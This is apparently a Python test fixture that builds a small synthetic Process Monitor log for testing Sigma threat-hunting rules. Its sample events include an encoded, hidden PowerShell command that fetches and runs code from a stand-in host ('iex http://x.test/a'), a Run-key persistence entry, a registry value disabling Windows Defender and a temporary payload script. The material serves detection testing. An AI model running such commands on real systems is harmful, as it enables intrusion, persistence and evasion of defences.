"""A small log with one or two events of every kind a Sigma log source reads, for the hunt tests.

Events are named: `EVENTS` lists the names in log order, so a test states
the events a rule must hit by name.
"""

from __future__ import annotations

import base64
import struct

from tests.pml_payloads_fs import SET_DISPOSITION, SET_INFORMATION_FILE, create_file, fs_event
from tests.pml_payloads_other import (
    load_image_payload,
    process_start_payload,
    reg_open_payload,
    reg_set_value_payload,
    reg_sz,
)
from tests.pml_writer import NETWORK, PROCESS, REGISTRY, PmlWriter, filetime, network_payload, \
    registry_payload

PROCESS_START, LOAD_IMAGE = 7, 5
REG_CREATE_KEY, REG_SET_VALUE, REG_DELETE_KEY, REG_DELETE_VALUE = 1, 4, 9, 10
NET_SEND, NET_RECEIVE, NET_ACCEPT, NET_CONNECT = 2, 3, 4, 5
SUCCESS, ACCESS_DENIED = 0, 0xC0000022
REG_SZ, REG_DWORD, REG_BINARY = 1, 4, 3

#: base64 of a text holding "http" at an offset, as an encoded command carries it.
ENCODED = base64.b64encode(b"iex http://x.test/a").decode()

#: Process index of System, the parent of explorer.exe.
SYSTEM = 9

#: Process index of each process's parent (rundll32.exe's parent is not in the log).
PARENT_INDEX = {1: SYSTEM, 2: 1, 3: 2, 4: 77}

PROCESSES = {
    # index: (pid, parent pid, name, image, command line, user, integrity)
    1: (500, 4, "explorer.exe", "C:\\Windows\\explorer.exe", "C:\\Windows\\explorer.exe", "LAB\\alice", "Medium"),
    2: (100, 500, "cmd.exe", "C:\\Windows\\System32\\cmd.exe", "cmd.exe /c whoami /all", "LAB\\alice", "High"),
    3: (200, 100, "powershell.exe", "C:\\Windows\\System32\\WindowsPowerShell\\v1.0\\powershell.exe",
        f"powershell.exe -NoP -w hidden -enc {ENCODED}", "LAB\\alice", "Medium"),
    4: (300, 500, "rundll32.exe", "C:\\Windows\\System32\\rundll32.exe",
        "rundll32.exe C:\\Users\\alice\\AppData\\Local\\Temp\\x.dll,Start\nsecond line", "NT AUTHORITY\\SYSTEM",
        "System"),
}


def _start(cmd: str, cwd: str, parent: int) -> dict:
    return dict(event_class=PROCESS, operation=PROCESS_START, details=process_start_payload(parent, cmd, cwd))


def _reg(operation: int, path: str, *, result: int = SUCCESS, reg_type: int | None = None, data: bytes = b"") -> dict:
    if operation == REG_SET_VALUE:
        details = reg_set_value_payload(reg_type or REG_SZ, data, path=path)
    elif operation == REG_CREATE_KEY:
        details = reg_open_payload(0xF003F, path, operation=REG_CREATE_KEY)
    else:
        details = registry_payload(operation, path)
    return dict(event_class=REGISTRY, operation=operation, details=details, result=result)


def _net(operation: int, src: str, sport: int, dst: str, dport: int, tcp: bool = True) -> dict:
    return dict(event_class=NETWORK, operation=operation,
                details=network_payload(src, sport, dst, dport, tcp=tcp, fields={4: ("u32", 100)}))


# (name, process index, event fields)
_EVENTS = [
    ("start_cmd", 2, _start(PROCESSES[2][4], "C:\\Users\\alice\\", 500)),
    ("start_ps", 3, _start(PROCESSES[3][4], "C:\\Windows\\System32\\", 100)),
    ("start_rundll", 4, _start(PROCESSES[4][4], "C:\\Temp\\\"q\"\\", 500)),
    ("load_amsi", 3, dict(event_class=PROCESS, operation=LOAD_IMAGE,
                          details=load_image_payload("C:\\Windows\\System32\\amsi.dll", image_size=0x1000))),
    ("load_kernel32", 2, dict(event_class=PROCESS, operation=LOAD_IMAGE,
                              details=load_image_payload("C:\\Windows\\System32\\kernel32.dll"))),
    ("create_payload", 3, create_file(path="C:\\Users\\alice\\AppData\\Local\\Temp\\payload.ps1", disposition=2,
                                      open_result=2)),
    ("open_winini", 2, create_file(path="C:\\Windows\\win.ini", disposition=1, open_result=1)),
    ("delete_payload", 3, fs_event(SET_INFORMATION_FILE, sub_operation=SET_DISPOSITION,
                                   path="C:\\Users\\alice\\AppData\\Local\\Temp\\payload.ps1", after=b"\x01")),
    ("set_run", 3, _reg(REG_SET_VALUE, "HKCU\\Software\\Microsoft\\Windows\\CurrentVersion\\Run\\Updater",
                        data=reg_sz("C:\\Temp\\u.exe"))),
    ("set_defender", 2, _reg(REG_SET_VALUE, "HKLM\\SOFTWARE\\Policies\\Microsoft\\Windows Defender\\"
                                            "DisableAntiSpyware", reg_type=REG_DWORD, data=struct.pack("<I", 1))),
    ("set_binary", 2, _reg(REG_SET_VALUE, "HKLM\\SOFTWARE\\X\\Blob", reg_type=REG_BINARY, data=b"\x01\x02")),
    ("create_key", 2, _reg(REG_CREATE_KEY, "HKLM\\SOFTWARE\\Evil")),
    ("delete_value", 3, _reg(REG_DELETE_VALUE, "HKCU\\Software\\X\\y")),
    ("set_run_denied", 4, _reg(REG_SET_VALUE, "HKLM\\Software\\Microsoft\\Windows\\CurrentVersion\\Run\\Denied",
                               result=ACCESS_DENIED, data=reg_sz("x"))),
    ("connect_https", 3, _net(NET_CONNECT, "10.0.0.5", 49152, "93.184.216.34", 443)),
    ("accept_smb", 2, _net(NET_ACCEPT, "192.168.1.10", 445, "192.168.1.20", 50000)),
    ("udp_dns6", 2, _net(NET_SEND, "::1", 60000, "fe80::1", 53, tcp=False)),
]

#: Event names in log order.
EVENTS: list[str] = [name for name, _, _ in _EVENTS]


def hunt_log() -> PmlWriter:
    w = PmlWriter()
    t0 = filetime(2024, 5, 1, 12, 0, 0)
    w.add_process(SYSTEM, process_id=4, process_name="System", image_path="System", user="NT AUTHORITY\\SYSTEM",
                  integrity="System")
    for index, (pid, ppid, name, image, cmd, user, integrity) in PROCESSES.items():
        w.add_process(index, process_id=pid, parent_process_id=ppid, parent_process_index=PARENT_INDEX[index],
                      process_name=name, image_path=image,
                      command_line=cmd, user=user, integrity=integrity, description=name.split(".")[0].title(),
                      company="Microsoft Corporation")
    for k, (_, process_index, fields) in enumerate(_EVENTS):
        w.add_event(process_index=process_index, tid=10, timestamp=t0 + k * 10_000_000, **fields)
    return w


def named(indices) -> set[str]:
    return {EVENTS[i] for i in indices}
